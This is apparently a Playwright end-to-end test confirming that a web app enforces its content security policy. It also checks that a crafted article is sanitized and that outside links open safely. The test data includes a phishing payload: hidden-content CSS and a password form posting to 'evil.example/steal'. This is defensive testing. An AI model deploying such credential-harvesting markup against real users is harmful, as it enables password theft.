import { expect, test } from '@playwright/test'
import { articleUrl } from '../src/model/article'
import { logIn } from './helpers'

test('the app runs under its content security policy, and a crafted article shows no form and opens links outside', async ({ page, context }) => {
  const violations: string[] = []
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) violations.push(message.text())
  })
  const index = await page.request.get('/')
  expect(index.headers()['content-security-policy']).toContain("script-src 'self'")

  await logIn(page, '13800000001')
  const phishing = {
    title: '账户安全升级',
    content:
      '<style>.article{display:none}</style><form action="http://evil.example/steal" method="post"><input type="password" name="password"><button>立即验证</button></form>' +
      '<p>请<a href="https://example.com/help">查看说明</a></p>',
  }
  // A cold start on the crafted address, as when the link is opened from outside.
  await page.goto(`/#${articleUrl(phishing)}`)
  await page.reload()
  const article = page.locator('[data-page="pages/message/detail"]')
  await expect(article.getByText('账户安全升级')).toBeVisible()
  await expect(article.locator('.rich-text').locator('form, input, button, style')).toHaveCount(0)
  const link = article.getByText('查看说明')
  await expect(link).toHaveAttribute('rel', 'noopener noreferrer')

  await context.route('https://example.com/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }))
  const opened = context.waitForEvent('page')
  await link.click()
  const outside = await opened
  await outside.waitForLoadState()
  expect(outside.url()).toBe('https://example.com/help')
  expect(await outside.evaluate(() => [window.opener, document.referrer])).toEqual([null, ''])
  await expect(article).toBeVisible()
  expect(violations).toEqual([])
})
